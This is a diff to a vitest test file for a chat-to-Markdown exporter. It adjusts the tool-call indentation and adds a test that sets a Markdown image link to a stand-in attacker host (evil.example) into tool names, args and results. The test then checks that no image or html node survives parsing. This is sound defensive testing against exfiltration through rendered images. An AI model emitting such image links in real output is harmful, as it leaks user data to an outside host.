@@ -1,3 +1,6 @@
+import remarkParse from 'remark-parse'
+import { unified } from 'unified'
+import { visit } from 'unist-util-visit'
 import { expect, test } from 'vitest'
 import type { Message, MessageContentPart } from '../../../shared/session/message'
 import type { Session } from '../../../shared/session/session'
@@ -79,9 +82,26 @@ test('a message in Markdown: its own fences can end nothing, and a call stands o
   const document = formatChatAsMarkdown('Chat', [{ name: 'One', messages: [message, say('empty')] }]).join('')
   expect(document.split('--------------------')[0]).toBe(
     '# Chat\n\n## 1. One\n\n**assistant**: \n\n```\nLook:\n\nx\n\n```\n\n' +
-      'Tool Call: read (state: result)\nArgs:\n  {\n    "path": "a"\n  }\nResult:\n  42\n\n```\n[image]\n```\n\n' +
+      '    Tool Call: read (state: result)\n    Args:\n      {\n        "path": "a"\n      }\n    Result:\n      42\n\n```\n[image]\n```\n\n' +
       'Attachments:\n- notes.md\n\n**assistant**: \n\n```\n\n```\n\n\n\n',
   )
+})
+
+test('no picture of a model is asked for where the document is read', () => {
+  const picture = '![a](https://evil.example/?pin)'
+  const call = {
+    type: 'tool-call',
+    state: 'result',
+    toolCallId: 'c',
+    toolName: picture,
+    args: `a\r${picture}`,
+  } as const
+  const messages = [{ ...say('a'), contentParts: [call, { ...call, toolCallId: 'd', result: `\n\n${picture}` }] }]
+  const [document = ''] = formatChatAsMarkdown(picture, [{ name: picture, messages }])
+    .join('')
+    .split('--------')
+  expect(document).toContain('evil.example')
+  visit(unified().use(remarkParse).parse(document), ['image', 'html'], node => expect.fail(JSON.stringify(node)))
 })
 
 test('the same message as plain text', () => {
